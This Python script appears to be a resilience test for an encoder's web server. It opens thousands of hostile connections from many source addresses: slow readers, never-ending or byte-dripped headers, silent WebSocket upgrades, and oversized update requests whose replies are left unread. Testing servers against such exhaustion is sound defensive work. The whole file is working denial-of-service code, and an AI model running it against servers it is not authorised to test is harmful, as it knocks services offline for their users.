#!/usr/bin/env python3
"""Hostile clients of the encoder's web server, for slow_reader_attack.sh.

  slow_reader_attack.py <server address> <port> <first source> <sources> <kind>=<count>[:<path>] ...

Each kind runs <count> connections from each of <sources> addresses counted
up from <first source> (10.9.1.1, 10.9.1.2, ...); every connection opens
again a moment after the server cuts it. Kinds:
  slow   GET /css/styles.css with a 2 KB receive window, read 1 byte a second
         (and opened again once the server's deadline has passed)
  half   a head that never ends
  drip   a whole head sent a byte per 0.5 s, its reply read at once
  ws     a WebSocket upgrade that then stays silent
  hold   GET <path> with a 2 KB receive window, read nothing
  proven the same with the proof of the interface's own origin (Origin), as
         the web application's own requests have it
  update an update request repeating the spectrum's group 1,400 times (its
         head about 28 KB, its reply about 2 MB) with a 2 KB receive window,
         read nothing
  fetch  that update request again and again, each reply read at full speed
  pong   a WebSocket that asks once for nothing, then answers the server's
         pings and sends nothing more (a hidden tab)
Runs until SIGTERM; prints per kind the connections made, the bytes the
slow readers read, the update replies read whole, and the WebSockets of
pong open when it ends.
"""
import ipaddress
import resource
import select
import signal
import socket
import sys
import threading
import time

stop = threading.Event()
made = {}
slow_bytes = 0
fetched = 0
sockets_open = 0
made_lock = threading.Lock()


def head(server, port, path, extra=""):
    return (f"GET {path} HTTP/1.1\r\nHost: {server}:{port}\r\nUser-Agent: slow-reader\r\n{extra}\r\n").encode()


def connect(server, port, source, window=None):
    s = socket.socket(socket.AF_INET, socket.SOCK_STREAM)
    # The window is set before connecting, so the handshake announces it.
    if window:
        s.setsockopt(socket.SOL_SOCKET, socket.SO_RCVBUF, window)
    s.bind((source, 0))
    s.settimeout(120)
    s.connect((server, port))
    return s


def cut(s, wait_ms=0):
    """Whether the server has closed or reset s, without reading what it sent."""
    poller = select.poll()
    poller.register(s, select.POLLRDHUP)
    return bool(poller.poll(wait_ms))


# The server's deadline for the style sheet is about 38 s. A reader cannot see
# it pass: the server's close waits in its socket behind the bytes still
# unsent, which a reader at 1 byte a second takes hours to reach. So a reader
# counts itself cut once the deadline has passed, and opens again.
CUT_AFTER = 40


def slow(s, server, port):
    global slow_bytes
    s.sendall(head(server, port, "/css/styles.css"))
    opened = time.monotonic()
    while not stop.is_set() and time.monotonic() - opened < CUT_AFTER:
        if cut(s) or not s.recv(1):
            return
        with made_lock:
            slow_bytes += 1
        time.sleep(1)


def half(s, server, port):
    s.sendall(head(server, port, "/")[:-20])
    while not stop.is_set() and s.recv(4096):
        pass


def drip(s, server, port):
    for byte in head(server, port, "/"):
        if stop.is_set():
            return
        s.sendall(bytes([byte]))
        time.sleep(0.5)
    while not stop.is_set() and s.recv(65536):
        pass


def ws(s, server, port):
    s.sendall(head(server, port, "/websocket/",
                   f"Origin: http://{server}:{port}\r\nUpgrade: websocket\r\nConnection: Upgrade\r\n"
                   "Sec-WebSocket-Version: 13\r\nSec-WebSocket-Key: dGhlIHNhbXBsZSBub25jZQ==\r\n"))
    # Silent: never reads, so pings and values pile up in the socket buffers.
    while not stop.is_set() and not cut(s, 1000):
        pass


def origin(server, port):
    return f"Origin: http://{server}:{port}\r\n"


def hold(s, server, port, path, extra=""):
    s.sendall(head(server, port, path, extra))
    while not stop.is_set() and not cut(s, 1000):
        pass


def proven(s, server, port, path):
    hold(s, server, port, path, origin(server, port))


# The spectrum widget in a wide view: each group's reply is about 1.5 KB.
SPECTRUM_GROUP = "10251,0,1920,1080,1/"
UPDATE_GROUPS = 1400


def update_head(server, port):
    return (f"POST /update-1/{SPECTRUM_GROUP * UPDATE_GROUPS} HTTP/1.1\r\nHost: {server}:{port}\r\n"
            f"User-Agent: slow-reader\r\n{origin(server, port)}Content-Length: 0\r\n\r\n").encode()


def update(s, server, port):
    s.sendall(update_head(server, port))
    while not stop.is_set() and not cut(s, 1000):
        pass


def fetch(s, server, port):
    """An update request whose reply, which ends with the close, is read whole."""
    global fetched
    s.sendall(update_head(server, port))
    while s.recv(1 << 20):
        pass
    with made_lock:
        fetched += 1


def websocket_frame(opcode, payload):
    """A client's frame: masked (with a zero mask, which leaves the payload as it is)."""
    length = len(payload)
    size = bytes([0x80 | length]) if length < 126 else bytes([0x80 | 126]) + length.to_bytes(2, "big")
    return bytes([0x80 | opcode]) + size + b"\0\0\0\0" + payload


class Received:
    """What the server sent on a socket, taken a piece at a time."""

    def __init__(self, s):
        self.s = s
        self.pending = b""

    def more(self):
        piece = self.s.recv(65536)
        if not piece:
            raise ConnectionError("closed")
        self.pending += piece

    def take(self, n):
        while len(self.pending) < n:
            self.more()
        data, self.pending = self.pending[:n], self.pending[n:]
        return data

    def head(self):
        while b"\r\n\r\n" not in self.pending:
            self.more()
        head, self.pending = self.pending.split(b"\r\n\r\n", 1)
        return head

    def frame(self):
        first, second = self.take(2)
        length = second & 0x7F
        if length >= 126:
            length = int.from_bytes(self.take(2 if length == 126 else 8), "big")
        return first & 0x0F, self.take(length)


def pong(s, server, port):
    global sockets_open
    s.sendall(head(server, port, "/websocket/",
                   f"{origin(server, port)}Upgrade: websocket\r\nConnection: Upgrade\r\n"
                   "Sec-WebSocket-Version: 13\r\nSec-WebSocket-Key: dGhlIHNhbXBsZSBub25jZQ==\r\n"))
    received = Received(s)
    if b" 101 " not in received.head().split(b"\r\n", 1)[0]:
        return
    s.sendall(websocket_frame(0x1, b"/update-1/"))
    s.settimeout(None)
    with made_lock:
        sockets_open += 1
    try:
        while not stop.is_set():
            opcode, payload = received.frame()
            if opcode == 0x9:
                s.sendall(websocket_frame(0xA, payload))
            elif opcode == 0x8:
                return
    finally:
        with made_lock:
            sockets_open -= 1


# Each kind's action, receive window and pause before it opens again: the
# reader at full speed asks again at once.
KINDS = {"slow": (slow, 2048, 0.2), "half": (half, None, 0.2), "drip": (drip, None, 0.2), "ws": (ws, None, 0.2),
         "hold": (hold, 2048, 0.2), "proven": (proven, 2048, 0.2), "update": (update, 2048, 0.2),
         "fetch": (fetch, None, 0), "pong": (pong, None, 0.2)}


def client(kind, path, server, port, source):
    action, window, pause = KINDS[kind]
    arguments = (server, port, path) if path else (server, port)
    while not stop.is_set():
        try:
            with connect(server, port, source, window) as s:
                with made_lock:
                    made[kind] = made.get(kind, 0) + 1
                action(s, *arguments)
        except OSError:
            pass
        stop.wait(pause)


def main():
    server, port, first, sources = sys.argv[1], int(sys.argv[2]), ipaddress.ip_address(sys.argv[3]), int(sys.argv[4])
    signal.signal(signal.SIGTERM, lambda *_: stop.set())
    # Thousands of connections: a descriptor each, and a thread each with a small stack.
    resource.setrlimit(resource.RLIMIT_NOFILE, (resource.getrlimit(resource.RLIMIT_NOFILE)[1],) * 2)
    threading.stack_size(256 << 10)
    threads = []
    for spec in sys.argv[5:]:
        kind, rest = spec.split("=")
        count, _, path = rest.partition(":")
        for n in range(sources):
            for _ in range(int(count)):
                t = threading.Thread(target=client, args=(kind, path, server, port, str(first + n)), daemon=True)
                t.start()
                threads.append(t)
    while not stop.wait(1):
        pass
    print(" ".join(f"{kind}={n}" for kind, n in sorted(made.items())), "connections made,",
          slow_bytes, "bytes read by the slow readers,", fetched, "update replies read whole,",
          sockets_open, "WebSockets open at the end", flush=True)


if __name__ == "__main__":
    main()
